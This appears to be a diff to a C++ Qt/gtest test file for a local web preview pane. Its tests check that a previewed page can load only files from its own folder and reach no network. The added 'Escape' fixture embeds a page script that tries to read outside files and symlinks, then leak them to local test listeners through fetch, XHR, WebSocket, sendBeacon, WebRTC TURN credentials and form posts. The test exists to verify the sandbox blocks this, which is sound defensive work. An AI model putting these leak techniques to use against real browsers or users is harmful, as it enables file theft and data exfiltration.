@@ -1,27 +1,313 @@
+#include "MediaFixtures.h"
+#include "TempTree.h"
+#include "viewer/WebPagePolicy.h"
 #include "viewer/WebPane.h"
+#include "viewer/WebViewModule.h"
 
+#include <QBuffer>
+#include <QDir>
+#include <QImage>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTest>
+#include <QUdpSocket>
 #include <gtest/gtest.h>
+#include <sys/inotify.h>
+#include <unistd.h>
 
-TEST(WebPane, LetsOnlyLocalContentThrough)
+TEST(WebPagePolicy, LetsThePageShowItsOwnFolderAndNothingElse)
 {
-    struct Case { const char *url; bool allowed; };
-    const Case cases[] = {
-        {"file:///home/me/page.html", true},
-        {"FILE:///home/me/style.css", true},
-        {"data:image/png;base64,AAAA", true},
-        {"blob:file:///1234", true},
-        {"about:blank", true},
-        {"http://example.com/x.png", false},
-        {"https://example.com/", false},
-        {"ws://127.0.0.1:9000/", false},
-        {"wss://example.com/", false},
-        {"ftp://example.com/f", false},
-        {"//example.com/protocol-relative", false},
-        {"qrc:/logo.png", false},
+    TempTree tree;
+    const QString page = tree.file("site/page.html", "<p>x");
+    tree.file("site/style.css", "p{}");
+    tree.file("site/pics/a.png", "png");
+    tree.file("outside/secret.txt", "secret");
+    tree.folder("site/sub");
+    tree.symlink("site/link.txt", tree.path("outside/secret.txt"));
+    const QUrl site = WebPagePolicy::urlOf(tree.path("site/"));
+    using Kind = WebPagePolicy::Kind;
+    struct Case
+    {
+        QUrl url;
+        Kind kind;
+        bool allowed;
     };
+    const Case cases[] = {
+        { WebPagePolicy::urlOf(page), Kind::MainFrame, true },
+        { site.resolved(QUrl("style.css")), Kind::Resource, true },
+        { site.resolved(QUrl("pics/a.png")), Kind::Resource, true },
+        { site.resolved(QUrl("page.html")), Kind::SubFrame, true },
+        { site.resolved(QUrl("style.css")), Kind::MainFrame, false },
+        { site.resolved(QUrl("style.css")), Kind::Request, false },
+        { site.resolved(QUrl("../outside/secret.txt")), Kind::Resource, false },
+        { WebPagePolicy::urlOf(tree.path("outside/secret.txt")), Kind::SubFrame, false },
+        { site.resolved(QUrl("link.txt")), Kind::Resource, false },
+        { site.resolved(QUrl("sub/")), Kind::SubFrame, false },
+        { site, Kind::SubFrame, false },
+        { QUrl::fromLocalFile(page), Kind::MainFrame, false },
+        { QUrl::fromLocalFile(tree.path("site/style.css")), Kind::Resource, false },
+        { QUrl("tarnwick-page://server/share/page.css"), Kind::Resource, false },
+        { QUrl("about:blank"), Kind::MainFrame, true },
+        { QUrl("data:image/png;base64,AAAA"), Kind::Resource, true },
+        { QUrl("data:text/html,hi"), Kind::MainFrame, false },
+        { QUrl("http://127.0.0.1/x.png"), Kind::Resource, false },
+        { QUrl("https://example.com/"), Kind::SubFrame, false },
+        { QUrl("ws://127.0.0.1:9000/"), Kind::Request, false },
+        { QUrl("blob:file:///1234"), Kind::Request, false },
+        { QUrl("qrc:/logo.png"), Kind::Resource, false },
+    };
+    const WebPagePolicy policy(page);
     for (const Case &c : cases)
-        EXPECT_EQ(WebPane::isAllowedUrl(QUrl(c.url)), c.allowed) << c.url;
+        EXPECT_EQ(policy.allows(c.url, c.kind), c.allowed) << c.url.toString().toStdString() << " " << int(c.kind);
+    EXPECT_FALSE(WebPagePolicy().allows(WebPagePolicy::urlOf(page), Kind::MainFrame)) << "no page, no file";
 }
+
+namespace {
+
+// Everything a previewed page could use to read a file it was not given or to
+// reach another machine, aimed at listeners of the test.
+// The fixtures lie in a hidden folder: other programs that walk the machine
+// (index builders of tests running beside this one) skip it and do not open
+// the folder the watch below counts.
+struct Escape : ::testing::TestWithParam<bool>
+{
+    Escape()
+    {
+        EXPECT_TRUE(tcp.listen(QHostAddress::LocalHost));
+        EXPECT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+        QObject::connect(&tcp, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket *socket = tcp.nextPendingConnection()) {
+                ++connections;
+                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket] { tcpBytes += socket->readAll(); });
+            }
+        });
+        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
+            while (udp.hasPendingDatagrams()) {
+                QByteArray datagram(int(udp.pendingDatagramSize()), 0);
+                udp.readDatagram(datagram.data(), datagram.size());
+                ++datagrams;
+            }
+        });
+    }
+
+    QString page()
+    {
+        QImage image(6, 4, QImage::Format_RGB32);
+        image.fill(Qt::green);
+        const QByteArray png = MediaFixtures::encoded(image, "PNG");
+        tree.file(".escape/site/pic.png", png);
+        tree.file(".escape/site/style.css", "body { background: rgb(1, 2, 3); }");
+        tree.file(".escape/site/second.txt", "SECOND-FILE-CONTENT");
+        tree.file(".escape/site/sw.js", "self.onfetch = () => {};");
+        tree.file(".escape/site/worker.js", "fetch('second.txt').then(r => r.text()).then(t => postMessage(t));");
+        tree.file(".escape/outside/secret.txt", "OUTSIDE-SECRET");
+        tree.file(".escape/outside/evil.css", "body { color: red; }");
+        tree.file(".escape/outside/evil.png", png);
+        tree.file(".escape/outside/frame.html", "<p>OUTSIDE-FRAME");
+        tree.symlink(".escape/site/linked.txt", tree.path(".escape/outside/secret.txt"));
+
+        const QString out = QUrl::fromLocalFile(tree.path(".escape/outside")).toString();
+        const QString net = QStringLiteral("http://127.0.0.1:%1").arg(tcp.serverPort());
+        const QString named = QStringLiteral("http://probe.localhost:%1").arg(tcp.serverPort());
+        const QString u = QString::number(udp.localPort());
+        const QString t = QString::number(tcp.serverPort());
+        QString html = R"(<!doctype html><html><head>
+<link rel="stylesheet" href="style.css">
+<link rel="stylesheet" href="{OUT}/evil.css">
+<link rel="stylesheet" href="{NET}/style.css">
+<link rel="dns-prefetch" href="//probe-dns.localhost">
+<link rel="dns-prefetch" href="{NAMED}">
+<link rel="preconnect" href="{NET}">
+<link rel="preconnect" href="{NAMED}">
+<link rel="prefetch" href="second.txt">
+<link rel="prefetch" href="{NET}/prefetch">
+<link rel="preload" href="second.txt" as="fetch">
+<link rel="icon" href="{NET}/favicon.ico">
+<meta http-equiv="refresh" content="0; url=second.txt">
+</head><body>
+<p id="shown">PAGE-SHOWN</p>
+<img id="own" src="pic.png">
+<img src="{OUT}/evil.png"><img src="../outside/evil.png"><img src="linked.txt">
+<link rel="stylesheet" href="../outside/evil.css">
+<iframe src="../outside/frame.html"></iframe><iframe src="../outside/"></iframe><img src="{NET}/img.png"><img src="{NAMED}/img.png"><img src="linked.txt">
+<iframe src="{OUT}/frame.html"></iframe><iframe src="{OUT}/"></iframe><iframe src="{OUT}/secret.txt"></iframe>
+<iframe src="{NET}/frame"></iframe><iframe src="./"></iframe>
+<video src="{NET}/v.mp4" autoplay></video>
+<object data="{OUT}/secret.txt"></object>
+<a id="ping" ping="{NET}/ping" href="#">link</a>
+<form id="form" action="{NET}/form" method="post"><input name="q" value="x"></form>
+<pre id="report"></pre>
+<script>
+async function escape() {
+  let got = '';
+  for (const url of ['second.txt', 'linked.txt', '../outside/secret.txt', '{OUT}/secret.txt', '{OUT}/']) {
+    try { got += await (await fetch(url)).text(); } catch (e) {}
+    try { const x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); got += x.responseText; } catch (e) {}
+  }
+  try { got += await new Promise((done) => { const w = new Worker('worker.js'); w.onmessage = (m) => done(m.data); w.onerror = () => done(''); setTimeout(() => done(''), 1000); }); } catch (e) {}
+  const leak = encodeURIComponent(got || 'nothing');
+  try { await fetch('{NET}/fetch?' + leak, {mode: 'no-cors'}); } catch (e) {}
+  try { const x = new XMLHttpRequest(); x.open('POST', '{NET}/xhr'); x.send(leak); } catch (e) {}
+  try { new WebSocket('ws://127.0.0.1:{TCP}/ws'); } catch (e) {}
+  try { new WebSocket('ws://probe.localhost:{TCP}/ws'); } catch (e) {}
+  try { navigator.sendBeacon('{NET}/beacon', leak); } catch (e) {}
+  try { new EventSource('{NET}/events'); } catch (e) {}
+  try { new WebTransport('https://127.0.0.1:{UDP}/wt'); } catch (e) {}
+  try { await navigator.serviceWorker.register('sw.js'); } catch (e) {}
+  try { document.getElementById('ping').click(); } catch (e) {}
+  try {
+    const pc = new RTCPeerConnection({iceServers: [
+      {urls: 'stun:127.0.0.1:{UDP}'},
+      {urls: ['turn:127.0.0.1:{UDP}?transport=udp', 'turn:127.0.0.1:{TCP}?transport=tcp'], username: leak.slice(0, 200), credential: 'x'}]});
+    pc.createDataChannel('leak');
+    await pc.setLocalDescription(await pc.createOffer());
+    await new Promise((done) => {
+      pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(); };
+      setTimeout(done, 3000);
+    });
+
+  } catch (e) {}
+  document.getElementById('report').textContent = got;
+  document.title = 'done';
+}
+window.onload = escape;
+</script></body></html>)";
+        html.replace("{OUT}", out)
+            .replace("{NAMED}", named)
+            .replace("{NET}", net)
+            .replace("{UDP}", u)
+            .replace("{TCP}", t);
+        return tree.file(".escape/site/page.html", html.toUtf8());
+    }
+
+    // Opens that were not the test's own: of the second file, of anything outside the folder, of the outside folder.
+    int watch(const QStringList &paths)
+    {
+        inotify = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
+        for (const QString &path : paths)
+            inotify_add_watch(inotify, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
+        return inotify;
+    }
+    QStringList opened()
+    {
+        QStringList what;
+        alignas(inotify_event) char buffer[4096];
+        for (ssize_t n; (n = ::read(inotify, buffer, sizeof buffer)) > 0;)
+            for (char *p = buffer; p < buffer + n;) {
+                auto *event = reinterpret_cast<inotify_event *>(p);
+                what << QString::number(event->wd) + ":" + QString::fromUtf8(event->len ? event->name : "");
+                p += sizeof(inotify_event) + event->len;
+            }
+        return what;
+    }
+    ~Escape() override
+    {
+        if (inotify >= 0)
+            ::close(inotify);
+    }
+
+    QVariant inspect(WebViewModule *view, const QString &script)
+    {
+        QVariant result;
+        bool done = false;
+        view->inspect(script, [&](const QVariant &value) {
+            result = value;
+            done = true;
+        });
+        EXPECT_TRUE(QTest::qWaitFor([&] { return done; }, 10000)) << script.toStdString();
+        return result;
+    }
+
+    TempTree tree;
+    QTcpServer tcp;
+    QUdpSocket udp;
+    int connections = 0;
+    QByteArray tcpBytes;
+    int datagrams = 0;
+    int inotify = -1;
+};
+
+} // namespace
+
+TEST_P(Escape, APageReadsNoOtherFileAndReachesNoListener)
+{
+    const bool scripts = GetParam();
+    const QString path = page();
+    watch({ tree.path(".escape/site/second.txt"), tree.path(".escape/outside"),
+        tree.path(".escape/outside/secret.txt") });
+
+    WebPane pane;
+    pane.resize(600, 400);
+    pane.show();
+    pane.setJavaScriptEnabled(scripts);
+    pane.load(path);
+    WebViewModule *view = pane.module();
+    ASSERT_NE(view, nullptr);
+    EXPECT_EQ(view->javaScriptEnabled(), scripts);
+    if (scripts) {
+        EXPECT_TRUE(QTest::qWaitFor([&] { return view->title() == "done"; }, 30000)) << view->title().toStdString();
+    }
+
+    // The page itself is shown, with its own picture and style.
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] {
+            return inspect(view, "document.readyState").toString() == "complete"
+                && inspect(view, "document.getElementById('own').naturalWidth").toInt() == 6;
+        },
+        30000));
+    EXPECT_EQ(
+        inspect(view, "getComputedStyle(document.body).backgroundColor").toString().toStdString(), "rgb(1, 2, 3)");
+    EXPECT_EQ(inspect(view, "getComputedStyle(document.body).color").toString().toStdString(), "rgb(0, 0, 0)")
+        << "no style from outside";
+    EXPECT_EQ(inspect(view, "location.href.split('#')[0]").toString().toStdString(),
+        WebPagePolicy::urlOf(path).toString().toStdString())
+        << "the refresh went nowhere";
+    const QString text = inspect(view, "document.body.innerText").toString();
+    EXPECT_TRUE(text.contains("PAGE-SHOWN"));
+    for (const char *secret : { "SECOND-FILE-CONTENT", "OUTSIDE-SECRET", "OUTSIDE-FRAME" })
+        EXPECT_FALSE(text.contains(secret)) << secret;
+    for (int frame = 0; frame < 7; ++frame)
+        EXPECT_EQ(
+            inspect(view,
+                QStringLiteral(
+                    "(() => { try { return frames[%1].document.body.innerText; } catch (e) { return 'closed'; } })()")
+                    .arg(frame))
+                .toString()
+                .contains("SECRET"),
+            false);
+    EXPECT_EQ(inspect(view, "navigator.serviceWorker && navigator.serviceWorker.controller ? 'controlled' : 'free'")
+                  .toString()
+                  .toStdString(),
+        "free");
+
+    // Unloading and loading a blank page afterwards: whatever the page had started has ended.
+    pane.clear();
+    EXPECT_TRUE(QTest::qWaitFor([&] { return inspect(view, "location.href").toString() == "about:blank"; }, 10000));
+    QCoreApplication::processEvents();
+
+    EXPECT_EQ(connections, 0) << tcpBytes.toStdString();
+    EXPECT_TRUE(tcpBytes.isEmpty()) << tcpBytes.toStdString();
+    EXPECT_EQ(datagrams, 0);
+    EXPECT_EQ(opened().join(' ').toStdString(), "") << "files the page was not given were opened";
+    EXPECT_GT(view->blockedRequests(), 0);
+
+    // The listeners and the watch do see traffic and reads: the zeros above are real.
+    connections = datagrams = 0;
+    QTcpSocket probe;
+    probe.connectToHost(QHostAddress::LocalHost, tcp.serverPort());
+    ASSERT_TRUE(probe.waitForConnected(5000));
+    probe.write("x");
+    QUdpSocket sender;
+    sender.writeDatagram("x", QHostAddress::LocalHost, udp.localPort());
+    EXPECT_TRUE(QTest::qWaitFor([&] { return connections == 1 && datagrams == 1 && tcpBytes == "x"; }, 5000));
+    QFile second(tree.path(".escape/site/second.txt"));
+    ASSERT_TRUE(second.open(QIODevice::ReadOnly));
+    second.readAll();
+    EXPECT_FALSE(opened().isEmpty());
+}
+
+INSTANTIATE_TEST_SUITE_P(Scripts, Escape, ::testing::Values(false, true),
+    [](const auto &info) { return info.param ? "ScriptsOn" : "ScriptsOff"; });
 
 TEST(WebPane, FirstPageLoadsTheEngineModuleFromBesideTheProgram)
 {
@@ -29,5 +315,6 @@ TEST(WebPane, FirstPageLoadsTheEngineModuleFromBesideTheProgram)
     EXPECT_EQ(pane.view(), nullptr); // nothing of the engine before the first page
     pane.load(QStringLiteral("/nonexistent-page.html"));
     ASSERT_NE(pane.view(), nullptr);
+    EXPECT_FALSE(pane.javaScriptEnabled()) << "pages are previewed, not run";
     pane.clear();
 }
